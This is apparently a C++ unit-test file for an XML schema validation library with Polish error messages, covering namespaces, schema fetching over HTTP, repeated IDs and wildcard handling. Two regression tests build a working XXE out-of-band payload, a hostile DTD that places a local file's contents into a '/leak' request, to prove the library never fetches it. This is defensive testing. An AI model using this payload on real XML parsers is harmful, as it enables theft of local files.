    // The message has to name both the root and the lack of a namespace.
    const ParseError other = LoadThenValidate(XsdData("bez-przestrzeni.xml"), cache);
    EXPECT_EQ(other.errorCode, code::NoSchemaForNamespace);
    EXPECT_NE(other.reason.find("bez przestrzeni nazw"), std::string::npos) << other.reason;
    EXPECT_NE(other.reason.find("'Wniosek'"), std::string::npos) << other.reason;
    EXPECT_EQ(other.line, 2);

    // An empty cache is treated like one without a match: it gives an error code and the namespace
    // that was looked for, and the document does not pass as valid.
    const ParseError none = LoadThenValidate(XsdData("valid.xml"), std::make_shared<SchemaCache>());
    EXPECT_EQ(none.errorCode, code::NoSchemaForNamespace);
    EXPECT_NE(none.reason.find(kDeklaracjaNs), std::string::npos) << none.reason;
}

TEST(DocumentValidate, ExternalEntitiesAreNeverRead) {
    const auto cache = CacheWith(kDeklaracjaNs, LocalDeklaracjaSchema());
    // Run with both settings, because resolveExternals lets a document name schemas but must not
    // open external entities.
    for (bool resolve : {false, true}) {
        SCOPED_TRACE(resolve ? "resolveExternals" : "no resolveExternals");
        Document doc;
        doc.setResolveExternals(resolve);
        doc.load(XsdData("external-entity.xml"));
        doc.setSchemas(cache);
        const ParseError e = doc.validate();
        // Unread, the entity leaves part of the content unchecked: never valid,
        // and the entity is named.
        EXPECT_EQ(e.errorCode, code::EntityNotRead) << e.reason;
        EXPECT_NE(e.reason.find("'kod'"), std::string::npos) << e.reason;
        EXPECT_EQ(e.line, 4);
    }
}

// Regression: with externals resolved, a document's internal subset fetched a
// DTD from an address the document chose, and that DTD put a local file into
// the address of a second fetch.
TEST(DocumentValidate, ADocumentCannotSendALocalFileOut) {
    zv::test::HttpFixtureServer server(XsdData(""));
    // Once %all; is expanded, &#x25; becomes a percent sign and an entity named send is declared,
    // whose address contains the text of %file;. Expanding %send; would then request /leak with
    // that text in the query.
    server.Serve("/evil.dtd", 200,
                 "<!ENTITY % all \"<!ENTITY &#x25; send SYSTEM '" + server.Url("/leak?d=%file;") +
                     "'>\">\n%all;\n%send;\n");
    const std::string path = ::testing::TempDir() + "zv-exfiltration.xml";
    std::ofstream(path, std::ios::binary)
        << "<?xml version=\"1.0\"?>\n<!DOCTYPE Deklaracja [\n<!ENTITY % file SYSTEM \"" << XsdData("kod.txt")
        << "\">\n<!ENTITY % dtd SYSTEM \"" << server.Url("/evil.dtd") << "\">\n%dtd;\n]>\n"
        << "<Deklaracja xmlns=\"" << kDeklaracjaNs << "\"/>\n";

    Document doc;
    // Externals are switched on deliberately, as this is the setting under which a document may
    // cause any fetching at all.
    doc.setResolveExternals(true);
    doc.load(path);
    doc.setSchemas(CacheWith(kDeklaracjaNs, LocalDeklaracjaSchema()));
    (void)doc.validate();

    // Not even the DTD may be requested, so the list has to be empty. The message calls front()
    // only when the check fails, that is, when there is at least one request.
    EXPECT_TRUE(server.Requests().empty()) << server.Requests().front();
    std::remove(path.c_str());
}

// The same through a schema, which a document can name for itself.
TEST(SchemaCacheAdd, ASchemaCannotSendALocalFileOut) {
    zv::test::HttpFixtureServer server(XsdData(""));
    server.Serve("/evil.dtd", 200,
                 "<!ENTITY % all \"<!ENTITY &#x25; send SYSTEM '" + server.Url("/leak?d=%file;") +
                     "'>\">\n%all;\n%send;\n");
    server.Serve("/hostile.xsd", 200,
                 "<?xml version=\"1.0\"?>\n<!DOCTYPE xs:schema [\n<!ENTITY % file SYSTEM \"" + XsdData("kod.txt") +
                     "\">\n<!ENTITY % dtd SYSTEM \"" + server.Url("/evil.dtd") +
                     "\">\n%dtd;\n]>\n<xs:schema xmlns:xs=\"http://www.w3.org/2001/XMLSchema\">"
                     "<xs:element name=\"Deklaracja\" type=\"xs:string\"/></xs:schema>\n");

    SchemaCache cache;
    // Both outcomes of add are accepted; what counts is which requests reached the server.
    try {
        cache.add("", server.Url("/hostile.xsd"));
    } catch (const XsdError&) {
        // Refusing the schema is as good as ignoring its DTD.
    }

    // Exactly one request, for the schema itself. A second entry would mean that the DTD, or the
    // address built from the file's text, had been asked for.
    EXPECT_EQ(server.Requests(), std::vector<std::string>{"/hostile.xsd"});
}

// The document's own xsi:noNamespaceSchemaLocation, relative to the document.
TEST(DocumentValidate, SchemaHintsAreReadOnlyWithResolveExternals) {
    struct Case {
        const char* name;
        const char* file;
        bool resolve;
        std::int32_t code;
        std::string reasonPart;
    };
    const Case cases[] = {
        {"hint ignored", "schema-hint.xml", false, code::NoSchemaForNamespace, "Brak schematu"},
        {"hint used", "schema-hint.xml", true, code::SchemaInvalid, "/Wniosek/Data: wartość '14.12.2026' nie jest datą w postaci RRRR-MM-DD"},
        {"hint unreadable", "schema-hint-missing.xml", true, code::FileNotFound,
         "Nie można użyć schematu wskazanego w dokumencie: Nie można odczytać schematu '" +
             zv::test::SystemPath(XsdData("nie-ma-takiego.xsd"))},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        Document doc;
        doc.setResolveExternals(c.resolve);
        doc.load(XsdData(c.file));
        doc.setSchemas(std::make_shared<SchemaCache>());
        const ParseError e = doc.validate();
        EXPECT_EQ(e.errorCode, c.code) << e.reason;
        EXPECT_NE(e.reason.find(c.reasonPart), std::string::npos) << e.reason;
    }
}

TEST(DocumentValidate, SeveralNamespacesAreValidatedTogether) {
    auto cache = CacheWith(kDeklaracjaNs, LocalDeklaracjaSchema());
    // The empty namespace stands for documents without one, so both kinds can be validated with
    // the same cache.
    cache->add("", XsdData("bez-przestrzeni.xsd"));
    EXPECT_EQ(cache->length(), 2u);
    EXPECT_EQ(LoadThenValidate(XsdData("valid.xml"), cache).errorCode, code::Ok);
    EXPECT_EQ(LoadThenValidate(XsdData("bez-przestrzeni.xml"), cache).errorCode, code::Ok);
    // Adding the second schema must not weaken the first: a bad value in the declaration's
    // namespace is still found.
    EXPECT_EQ(LoadThenValidate(XsdData("pattern-violation.xml"), cache).errorCode, code::SchemaInvalid);
}

TEST(Silence, NothingIsPrintedToStdoutOrStderr) {
    ::testing::internal::CaptureStdout();
    ::testing::internal::CaptureStderr();
    // By default libxml2 prints its errors to stderr, so the calls here take the failing paths: a
    // malformed document, an invalid one, a broken schema and a malformed schema.
    LoadThenValidate(XsdData("malformed.xml"), nullptr);
    LoadThenValidate(XsdData("wrong-enumeration.xml"), CacheWith(kDeklaracjaNs, LocalDeklaracjaSchema()));
    EXPECT_THROW(CacheWith(kDeklaracjaNs, XsdData("schema-error.xsd")), XsdError);
    EXPECT_THROW(CacheWith(kDeklaracjaNs, XsdData("malformed.xml")), XsdError);
    // Fetching the text also ends the capture, so both streams are restored before the checks
    // below can print anything.
    const std::string out = ::testing::internal::GetCapturedStdout();
    const std::string err = ::testing::internal::GetCapturedStderr();
    EXPECT_EQ(out, "");
    EXPECT_EQ(err, "");
}

// ---- schemas by web address -------------------------------------------------

class SchemaByAddress : public ::testing::Test {
protected:
    // The import has to name the server's own address, which is known only once the server exists,
    // so the schema text is built in the constructor's body from Url.
    SchemaByAddress() : server_(std::string(ZV_TEST_DATA) + "/xsd") {
        server_.Serve("/deklaracja.xsd", 200, DeklaracjaSchemaText(server_.Url("")));
    }
    zv::test::HttpFixtureServer server_;
};

TEST_F(SchemaByAddress, ASchemaAndItsImportAreFetchedOverHttp) {
    const auto cache = CacheWith(kDeklaracjaNs, server_.Url("/deklaracja.xsd"));
    // The order counts: the schema comes first and its import after it, each requested once.
    EXPECT_EQ(server_.Requests(), (std::vector<std::string>{"/deklaracja.xsd", "/typy.xsd"}));
    EXPECT_EQ(LoadThenValidate(XsdData("valid.xml"), cache).errorCode, code::Ok);
    // The enumeration lives in the imported typy.xsd.
    const ParseError e = LoadThenValidate(XsdData("wrong-enumeration.xml"), cache);
    EXPECT_EQ(e.errorCode, code::SchemaInvalid);
    EXPECT_EQ(e.line, 3);
    // Line and column equal those of the WrongEnumeration case with the local schema, so where a
    // schema comes from does not affect where an error is placed.
    EXPECT_EQ(e.linepos, 50);
}

// One failing call of add: its two arguments, the code expected, and the fragments that all have
// to appear in the message.
struct AddFailure {
    const char* name;
    std::string ns;
    std::string location;
    std::int32_t code;
    std::vector<std::string> textParts;
};

TEST_F(SchemaByAddress, AFailedAddNamesTheLocationAndTheCause) {
    server_.Serve("/broken-import.xsd", 200,
                  "<xs:schema xmlns:xs=\"http://www.w3.org/2001/XMLSchema\" targetNamespace=\"urn:a\">"
                  "<xs:import namespace=\"urn:b\" schemaLocation=\"" + server_.Url("/status/404") + "\"/></xs:schema>");
    const std::string unreachable = "http://127.0.0.1:" + std::to_string(zv::test::ClosedPort()) + "/schemat.xsd";
    // Whether a file is a schema is told from its first element, looked for
    // in the first MiB only.
    const std::string longProlog = ::testing::TempDir() + "zv-long-prolog.xsd";
    std::ofstream(longProlog) << "<?xml version=\"1.0\"?>\n<!--" << std::string(1536 * 1024, 'x') << "-->\n"
                              << "<xs:schema xmlns:xs=\"http://www.w3.org/2001/XMLSchema\"/>\n";
    const AddFailure cases[] = {
        {"no element in the first MiB", "", longProlog, code::NotASchema, {"zv-long-prolog.xsd", "w pierwszych 1024 KiB nie ma żadnego elementu"}},
        {"missing file", kDeklaracjaNs, XsdData("no-such.xsd"), code::FileNotFound, {"no-such.xsd", "nie ma takiego pliku"}},
        {"missing file by file: URL", kDeklaracjaNs, "file://" + XsdData("no-such.xsd"), code::FileNotFound, {"nie ma takiego pliku"}},
        {"unreachable host", kDeklaracjaNs, unreachable, code::HostUnreachable, {unreachable, "nie przyjmuje połączeń"}},
        {"HTTP 404", kDeklaracjaNs, server_.Url("/nothing-here.xsd"), code::HttpStatus, {"/nothing-here.xsd", "serwer zwrócił kod HTTP 404"}},
        {"import answered 404", "urn:a", server_.Url("/broken-import.xsd"), code::HttpStatus,
         {"/broken-import.xsd", "/status/404", "serwer zwrócił kod HTTP 404"}},
        {"not a schema", kDeklaracjaNs, XsdData("valid.xml"), code::NotASchema, {"valid.xml", "nie jest schematem XSD", "'Deklaracja'"}},
        {"not XML", kDeklaracjaNs, XsdData("malformed.xml"), code::NotASchema, {"nie jest poprawnym dokumentem XML", "malformed.xml, linia 4, kolumna "}},
        {"plain text, no XML at all", kDeklaracjaNs, XsdData("kod.txt"), code::NotASchema,
         {"kod.txt", "nie jest dokument XML: treść nie zaczyna się od znacznika '<'"}},
        {"schema error with its line", kDeklaracjaNs, XsdData("schema-error.xsd"), code::SchemaCompile,
         {"schema-error.xsd", "nieistniejacy", "linia 6)"}},
        {"other target namespace", "urn:inna", XsdData("typy.xsd"), code::NamespaceMismatch,
         {"typy.xsd", "http://zv.example/typy/2026/", "urn:inna"}},
        {"empty namespace for a namespaced schema", "", XsdData("typy.xsd"), code::NamespaceMismatch, {"dokumentów bez przestrzeni nazw"}},
        {"ftp is never fetched", kDeklaracjaNs, "ftp://127.0.0.1/schemat.xsd", code::UnsupportedLocation, {"ftp://127.0.0.1/schemat.xsd"}},
        {"empty location", kDeklaracjaNs, "", code::EmptyLocation, {"Nie podano położenia schematu"}},
    };
    for (const AddFailure& c : cases) {
        SCOPED_TRACE(c.name);
        SchemaCache cache;
        try {
            cache.add(c.ns, c.location);
            ADD_FAILURE() << "add succeeded";
        } catch (const XsdError& e) {
            EXPECT_EQ(e.code(), c.code) << e.what();
            EXPECT_LT(e.code(), 0);
            for (const std::string& part : c.textParts) EXPECT_NE(std::string(e.what()).find(part), std::string::npos) << e.what();
            // A line of a schema document is a "linia"; "wiersz" is a ledger row.
            EXPECT_EQ(std::string(e.what()).find("wiersz"), std::string::npos) << e.what();
        }
        EXPECT_EQ(cache.length(), 0u);
    }
}

TEST(SchemaCacheValidateOnLoad, FalseDefersCompilingToTheFirstValidation) {
    auto cache = std::make_shared<SchemaCache>();
    // Has to be set before add, since by default a schema is compiled as it is added and this one
    // would throw there.
    cache->setValidateOnLoad(false);
    cache->add(kDeklaracjaNs, XsdData("schema-error.xsd"));  // read and namespace checked only
    EXPECT_EQ(cache->length(), 1u);
    // The target namespace is still compared at once. typy.xsd has another one than urn:inna, so
    // the add throws even though compiling is deferred.
    EXPECT_THROW(cache->add("urn:inna", XsdData("typy.xsd")), XsdError);
    Document doc;
    doc.load(XsdData("valid.xml"));
    doc.setSchemas(cache);
    // A schema that does not compile is no fault of the document, so validate throws here and does
    // not put the error into its result. The code is the one that add would have given.
    try {
        doc.validate();
        ADD_FAILURE() << "validate ran with a broken schema";
    } catch (const XsdError& e) {
        EXPECT_EQ(e.code(), code::SchemaCompile);
    }
}

}  // namespace

// libxml2's streaming validator never checks that an xs:ID is unique; the
// pass does, by the type each attribute has where it stands: a second
// occurrence is an error at its element, in document order, after the
// validator's own errors at that tag. An attribute of another type under
// the same name, content a wildcard skips, and the rest of a parent after
// an element it did not expect (the validator checks none of it) count for
// nothing. Each case runs on both threads (UTF-8 and ISO-8859-2).
TEST(DocumentValidation, RepeatedIdsAreReportedWhereTheirTypeIsId) {
    struct Case {
        const char* name;
        const char* body;
        std::vector<std::string> paths;
        bool lastRepeats = true;  // the last error is the repeated ID
    };
    const Case cases[] = {
        {"rows", "<Pozycja id=\"a\"/><Pozycja id=\"b\"/><Pozycja id=\" a \"/>", {"/Rejestr/Pozycja[3]"}},
        {"same name, no ID type", "<Pozycja id=\"a\"><Opis kod=\"a\"/></Pozycja><Wpis id=\"a\"/><Wpis id=\"a\"/>", {}},
        {"derived type in a substitution group", "<Pozycja id=\"x\"/><WpisZKodem kod=\"x\"/>", {"/Rejestr/WpisZKodem"}},
        {"xsi:type", "<Pozycja id=\"x\"/><Wpis xsi:type=\"ZKodem\" kod=\"x\"/>", {"/Rejestr/Wpis"}},
        {"list items", "<Pozycja id=\"a\"><Opis klucze=\"b c\"/></Pozycja><Pozycja id=\"c\"/>", {"/Rejestr/Pozycja[2]"}},
        {"skip wildcard", "<Pozycja id=\"a\"/><Obce><Dowolny kod=\"a\"/><x id=\"a\"/></Obce>", {}},
        {"lax wildcard", "<Pozycja id=\"a\"/><Luzne><Dowolny kod=\"a\"/><Nieznany kod=\"a\"/></Luzne>", {"/Rejestr/Luzne/Dowolny"}},
        {"beside another error", "<Pozycja id=\"a\"/><Pozycja id=\"a\" inny=\"1\"/>", {"/Rejestr/Pozycja[2]", "/Rejestr/Pozycja[2]"}},
        {"after an unexpected element", "<Obce/><Pozycja id=\"a\"/><Pozycja id=\"a\"/>", {"/Rejestr/Pozycja"}, false},
    };
    const auto cache = CacheWith("", XsdData("ids.xsd"));
    for (const Case& c : cases) {
        for (const char* encoding : {"UTF-8", "ISO-8859-2"}) {
            SCOPED_TRACE(std::string(c.name) + " / " + encoding);
            const std::string path = ::testing::TempDir() + "/zv-ids-" + std::to_string(getpid()) + ".xml";
            std::ofstream(path, std::ios::binary) << "<?xml version=\"1.0\" encoding=\"" << encoding << "\"?>\n"
                                                  << "<Rejestr xmlns:xsi=\"http://www.w3.org/2001/XMLSchema-instance\">\n"
                                                  << c.body << "\n</Rejestr>\n";
            const ParseError alone = LoadThenValidate(path, cache);
            zv::RunControl control;
            control.SetCollectErrors(true);
            zv::RunControl::Scope scope(&control);
            const ParseError first = LoadThenValidate(path, cache);
            std::remove(path.c_str());

            std::vector<std::string> paths;
            for (const zv::FoundError& e : control.Errors().Kept()) paths.push_back(e.path);
            EXPECT_EQ(paths, c.paths);
            EXPECT_EQ(first.errorCode, c.paths.empty() ? code::Ok : code::SchemaInvalid);
            EXPECT_EQ(alone.errorCode, first.errorCode);
            if (c.paths.empty()) continue;
            const zv::FoundError& last = control.Errors().Kept().back();
            EXPECT_EQ(last.reason.find("' powtarza się w dokumencie") != std::string::npos, c.lastRepeats) << last.reason;
            EXPECT_EQ(first.reason, alone.reason);
            EXPECT_EQ(first.filepos, alone.filepos);
            EXPECT_EQ(first.filepos, control.Errors().Kept().front().offset);
            EXPECT_EQ(first.line, 3);
        }
    }
}

// Rows an unbounded wildcard takes one after another are not pushed to the
// parent's content model (a skipped one is not handed to the validator at
// all), wherever the wildcard stands in it (nested groups, a group
// reference, a repeated group, a derived type): every error stays as it was,
// at its place, in its order, whichever thread validates; so does every
// error where a repeat moves a counter of the model, whose rows stay in it.
// Each document runs with and without leaving them out.
TEST(DocumentValidation, WildcardRowsGiveTheSameErrorsWhenLeftOutOfTheParentsModel) {
    const auto rows = [](int from, int count) {
        std::string text;
        for (int i = from; i < from + count; ++i) text += "<w k=\"" + std::to_string(i) + "\">wiersz</w>\n";
        return text;
    };
    struct Case {
        const char* name;
        std::string body;
        std::vector<std::string> paths;
    };
    const Case cases[] = {
        {"skip: nested rows and text", "<Pominiete><Naglowek/>" + rows(1, 4) + "<g><w k=\"zly\"/><q>t</q></g>zly tekst" + rows(5, 3) + "</Pominiete>", {"/Wiersze/Pominiete/g"}},
        {"skip: an element no particle takes after the rows",
         "<Pominiete><Naglowek/>" + rows(1, 4) + "<o:x>t</o:x>" + rows(5, 2) + "</Pominiete>", {"/Wiersze/Pominiete/o:x"}},
        {"skip: the required head missing", "<Pominiete>" + rows(1, 3) + "</Pominiete>", {"/Wiersze/Pominiete/w"}},
        {"skip: the head again among the rows", "<Pominiete><Naglowek/>" + rows(1, 3) + "<Naglowek/>" + rows(4, 3) + "</Pominiete>", {}},
        {"skip: no head at all", "<Pominiete/>", {"/Wiersze/Pominiete"}},
        {"skip under a unique constraint", "<Unikalne><Naglowek/>" + rows(1, 3) + rows(1, 3) + "<o:x/></Unikalne>", {"/Wiersze/Unikalne/o:x"}},
        {"lax: errors inside rows, text between",
         "<Luzne><Naglowek/>tekst" + rows(1, 3) + "<w k=\"zly\">a</w> tekst " + rows(4, 2) + "<g><w k=\"1\"/><x/></g>" + rows(6, 2) +
             "<w k=\"8\"><q/></w><nieznany a=\"1\"><b/></nieznany>" + rows(9, 2) + "<o:x/>" + rows(11, 2) + "</Luzne>",
         {"/Wiersze/Luzne/w[4]", "/Wiersze/Luzne/g/x", "/Wiersze/Luzne/w[9]/q", "/Wiersze/Luzne/o:x"}},
        {"lax: xsi attributes on rows",
         "<Luzne><Naglowek/>" + rows(1, 3) + "<w xsi:type=\"Brak\"/><w xsi:nil=\"true\"/><nieznany xsi:type=\"Brak\"><b/></nieznany>" + rows(4, 2) + "</Luzne>",
         {"/Wiersze/Luzne/w[4]", "/Wiersze/Luzne/w[5]", "/Wiersze/Luzne/nieznany", "/Wiersze/Luzne/nieznany"}},
        {"strict: names without a declaration, a repeated key",
         "<Scisle><Naglowek/>" + rows(1, 3) + "<nieznany/>" + rows(4, 2) + "<w k=\"zly\"/>" + rows(2, 2) + "<Naglowek/>" + rows(9, 2) + "</Scisle>",
         {"/Wiersze/Scisle/nieznany", "/Wiersze/Scisle/w[6]", "/Wiersze/Scisle/w[6]", "/Wiersze/Scisle/w[7]", "/Wiersze/Scisle/w[8]",
          "/Wiersze/Scisle/Naglowek[2]"}},
        {"lax choice: a branch the element takes, then rows", "<Wybor><o:r/><o:r><x/></o:r><o:r/><o:r/><Naglowek/></Wybor><Wybor><Naglowek/><o:r/></Wybor>",
         {"/Wiersze/Wybor[2]/o:r"}},
        {"lax: xsi:nil and a resolved xsi:type on undeclared rows",
         "<Luzne><Naglowek/>" + rows(1, 2) + "<nieznany xsi:nil=\"true\"><b/></nieznany><nieznany xmlns:xs=\"http://www.w3.org/2001/XMLSchema\" xsi:type=\"xs:int\">zly</nieznany>" +
             "<nieznany xmlns:xs=\"http://www.w3.org/2001/XMLSchema\" xsi:type=\"xs:int\">7</nieznany>" + rows(3, 2) + "<w xsi:nil=\"false\">a</w></Luzne>",
         {"/Wiersze/Luzne/nieznany[2]", "/Wiersze/Luzne/w[5]"}},
        {"strict: xsi attributes on declared rows",
         "<Scisle><Naglowek/>" + rows(1, 2) + "<w xsi:type=\"Brak\" k=\"3\"/><w xsi:nil=\"true\"/><w xmlns:xs=\"http://www.w3.org/2001/XMLSchema\" xsi:type=\"xs:string\"/>" + rows(4, 2) + "</Scisle>",
         {"/Wiersze/Scisle/w[3]", "/Wiersze/Scisle/w[4]", "/Wiersze/Scisle/w[5]"}},
        {"group reference: errors inside and after the rows",
         "<Grupa><Naglowek/>" + rows(1, 3) + "<w k=\"zly\"/>" + rows(4, 2) + "<g><x/></g><nieznany><w k=\"zly\"/></nieznany>" + rows(6, 2) + "<Naglowek/>" + rows(8, 2) + "<o:x/>" + rows(10, 2) + "</Grupa>",
         {"/Wiersze/Grupa/w[4]", "/Wiersze/Grupa/g/x", "/Wiersze/Grupa/nieznany/w", "/Wiersze/Grupa/o:x"}},
        {"group reference: rows before the head", "<Grupa>" + rows(1, 3) + "<Naglowek/></Grupa>", {"/Wiersze/Grupa/w"}},
        {"nested choice: rows, then an unexpected row name and a missing end",
         "<Zagniezdzone><Naglowek/><o:r/><o:r><x/></o:r><o:r/><o:r/><Stopka/></Zagniezdzone><Zagniezdzone><Naglowek/><o:r/><o:r/><o:r/></Zagniezdzone>"
         "<Zagniezdzone><Naglowek/><o:r/><o:r/><Inny/></Zagniezdzone><Zagniezdzone><Naglowek/><o:r/><o:r/><w/><o:r/><Stopka/></Zagniezdzone>",
         {"/Wiersze/Zagniezdzone[2]", "/Wiersze/Zagniezdzone[3]", "/Wiersze/Zagniezdzone[4]/w"}},
        {"repeated group: rows in each round, a round without rows, rows first",
         "<Powtarzane><Naglowek/><o:r/><o:r>t<x/></o:r><o:r/><Naglowek/><o:r/><o:r/></Powtarzane><Powtarzane><Naglowek/><o:r/><o:r/><Naglowek/><Naglowek/><o:r/></Powtarzane>"
         "<Powtarzane><o:r/><o:r/><Naglowek/></Powtarzane><Powtarzane><Naglowek/><o:r/><o:r/><w/><o:r/></Powtarzane>",
         {"/Wiersze/Powtarzane[2]/Naglowek[3]", "/Wiersze/Powtarzane[3]/o:r", "/Wiersze/Powtarzane[4]/w"}},
        {"extension: rows of the base, then the extension's particle",
         "<Rozszerzone><Naglowek/><o:r/><o:r/><o:r xsi:type=\"Brak\"/><o:r/><Stopka/></Rozszerzone><Rozszerzone><Naglowek/><o:r/><o:r/></Rozszerzone>"
         "<Rozszerzone><Naglowek/><o:r/><o:r/><Naglowek/><o:r/><Stopka/></Rozszerzone><Rozszerzone><Naglowek/><o:r/><Stopka/><o:r/></Rozszerzone>",
         {"/Wiersze/Rozszerzone/o:r[3]", "/Wiersze/Rozszerzone/o:r[3]", "/Wiersze/Rozszerzone[2]", "/Wiersze/Rozszerzone[3]/Naglowek[2]",
          "/Wiersze/Rozszerzone[4]/o:r[2]"}},
        {"skip under a key whose selector names the rows", "<Klucze><Naglowek/>" + rows(1, 3) + rows(1, 3) + "<w/><o:x/></Klucze>", {"/Wiersze/Klucze/o:x"}},
        {"skip under a field that names the rows", "<Pola><Naglowek/>" + rows(1, 3) + "<g/></Pola>", {}},
        {"counted: too few rows, too many rounds",
         "<Liczone><Naglowek/>" + rows(1, 2) + "<Stopka/></Liczone><Liczone><Naglowek/>" + rows(1, 4) +
             "<Stopka/><o:r/><o:r/><Stopka/><o:r/><o:r/><Stopka/><o:r/><o:r/><Stopka/><o:r/></Liczone>",
         {"/Wiersze/Liczone", "/Wiersze/Liczone[2]/Stopka[4]"}},
        // The second head is a row too (the wildcard takes any local name),
        // and the end still lacks its footer.
        {"counted: rows past the minimum, with errors among them and after them",
         "<Liczone><Naglowek/>" + rows(1, 3) + "<w k=\"zly\"/>" + rows(4, 4) + "<g><x/></g>" + rows(8, 2) + "<Naglowek/>" +
             rows(10, 2) + "</Liczone><Liczone><Naglowek/>" + rows(1, 5) + "<Stopka/><o:r/></Liczone>",
         {"/Wiersze/Liczone/w[4]", "/Wiersze/Liczone/g/x", "/Wiersze/Liczone"}},
    };
    const auto cache = CacheWith("", XsdData("wildcard-rows.xsd"));
    const std::string path = ::testing::TempDir() + "/zv-wildcard-rows-" + std::to_string(getpid()) + ".xml";
    struct Run {
        ParseError first;
        std::vector<zv::FoundError> all;
    };
    const auto run = [&](bool leaveOut) {
        zv::xsd::detail::WildcardRows::Enable(leaveOut);
        zv::RunControl control;
        control.SetCollectErrors(true);
        zv::RunControl::Scope scope(&control);
        Run r;
        r.first = LoadThenValidate(path, cache);
        r.all = control.Errors().Kept();
        return r;
    };
    for (const Case& c : cases) {
        for (const char* encoding : {"UTF-8", "ISO-8859-2"}) {
            SCOPED_TRACE(std::string(c.name) + " / " + encoding);
            std::ofstream(path, std::ios::binary) << "<?xml version=\"1.0\" encoding=\"" << encoding << "\"?>\n"
                                                  << "<Wiersze xmlns:xsi=\"http://www.w3.org/2001/XMLSchema-instance\" xmlns:o=\"urn:obce\">\n"
                                                  << c.body << "\n</Wiersze>\n";
            const Run written = run(false);
            const Run leftOut = run(true);
            std::vector<std::string> paths;
            for (const zv::FoundError& e : leftOut.all) paths.push_back(e.path);
            EXPECT_EQ(paths, c.paths);
            EXPECT_EQ(leftOut.all.size(), written.all.size());
            for (std::size_t i = 0; i < std::min(written.all.size(), leftOut.all.size()); ++i) {
                SCOPED_TRACE(i);
                EXPECT_EQ(leftOut.all[i].line, written.all[i].line);
                EXPECT_EQ(leftOut.all[i].column, written.all[i].column);
                EXPECT_EQ(leftOut.all[i].offset, written.all[i].offset);
                EXPECT_EQ(leftOut.all[i].path, written.all[i].path);
                EXPECT_EQ(leftOut.all[i].reason, written.all[i].reason);
            }
            EXPECT_EQ(leftOut.first.errorCode, written.first.errorCode);
            EXPECT_EQ(leftOut.first.reason, written.first.reason);
            EXPECT_EQ(leftOut.first.filepos, written.first.filepos);
        }
    }
    std::remove(path.c_str());
}
